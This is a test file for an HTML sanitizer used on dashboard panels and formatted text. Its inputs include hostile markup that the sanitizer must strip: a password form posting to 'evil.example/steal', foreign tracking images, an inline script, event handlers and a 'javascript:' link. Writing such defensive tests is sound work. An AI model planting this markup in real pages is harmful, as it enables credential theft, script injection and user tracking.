// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { cleanFragment, cleanMarkup, PANEL_RULES, TEXT_RULES } from './cleanMarkup'

const html = (fragment: DocumentFragment) => {
  const box = document.createElement('div')
  box.append(fragment)
  return box.innerHTML
}
const panel = (markup: string) => html(cleanFragment(markup, PANEL_RULES))
const own = window.location.origin

describe('dashboard fragments', () => {
  it.each([
    ['a style attribute', '<div class="panel" style="position:fixed;inset:0;z-index:99">x</div>', '<div class="panel">x</div>'],
    ['a style element', '<style>.gis-search-btn{display:none}</style><p>x</p>', '<p>x</p>'],
    ['an SVG style', '<svg><style>*{position:fixed}</style><rect style="position:fixed" width="1"></rect></svg>', '<svg><rect width="1"></rect></svg>'],
    ["the page's own full-window classes", '<div class="modal in gis-x">x</div><div class="gis-popup-mask">y</div>', '<div class="in gis-x">x</div><div class="">y</div>'],
    ['a top-layer popover', '<div id="p" popover="manual">x</div><button popovertarget="p">b</button>', '<div id="p">x</div><button>b</button>'],
    ['a form', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"></form>', ''],
    ['a form attribute', '<button form="f" formaction="https://evil.example/">b</button>', '<button>b</button>'],
    ['a frame', '<iframe src="/ctx/x"></iframe><p>x</p>', '<p>x</p>'],
    ['a picture of another origin', '<img src="https://evil.example/t.png" alt="t">', '<img alt="t">'],
    ['a protocol-relative picture', '<img src="//evil.example/t.png">', '<img>'],
    ['a picture set with one foreign source', `<img srcset="/ctx/a.png 1x, https://evil.example/b.png 2x">`, '<img>'],
    ['a link to another origin', '<a href="https://evil.example/">a</a>', '<a>a</a>'],
    ['an SVG picture of another origin', '<svg><image href="https://evil.example/t.png"></image></svg>', '<svg><image></image></svg>'],
    ['a script and handlers', '<b onclick="x()">t</b><script>x()</script><a href="javascript:x()">j</a>', '<b>t</b><a>j</a>'],
  ])('drops %s', (_what, markup, clean) => {
    expect(panel(markup)).toBe(clean)
  })

  it('keeps the panels, their controls, same-origin addresses and inline picture data', () => {
    const markup =
      '<div class="panel gis-detail-panel" data-id="P1" status="collapsed"><button type="button" class="gis-detail-close-btn" aria-label="关闭">×</button>' +
      '<input type="text" class="gis-search-input" id="gis-project-search-name" placeholder="项目名称">' +
      '<a href="#gis-detail-project-salary" data-toggle="tab" data-action="detailProjectSalary">工资</a>' +
      `<a href="/ctx/x?id=1">u</a><a href="${own}/ctx/y">v</a><img src="data:image/png;base64,AAAA"><img src="/ctx/static/img/a.png"></div>`
    expect(panel(markup)).toBe(markup)
  })

  it.each([
    ['rows', '<tr data-id="7" data-page="1"><td>a</td></tr><tr><td>b</td></tr>', 'tr', 2],
    ['cells', '<td>a</td><td>b</td>', 'td', 2],
    ['a body', '<tbody><tr><td>a</td></tr></tbody>', 'tbody', 1],
  ])('parses table %s in their place', (_what, markup, tag, count) => {
    const fragment = cleanFragment(markup)
    expect(Array.from(fragment.children).map((el) => el.localName)).toEqual(Array(count).fill(tag))
  })
})

describe('formatted text of the market screens', () => {
  it('keeps its narrower list: no pictures, controls or data attributes', () => {
    expect(cleanMarkup('<p data-x="1">t<img src="/a.png"><input></p>', TEXT_RULES)).toBe('<p>t</p>')
  })
})
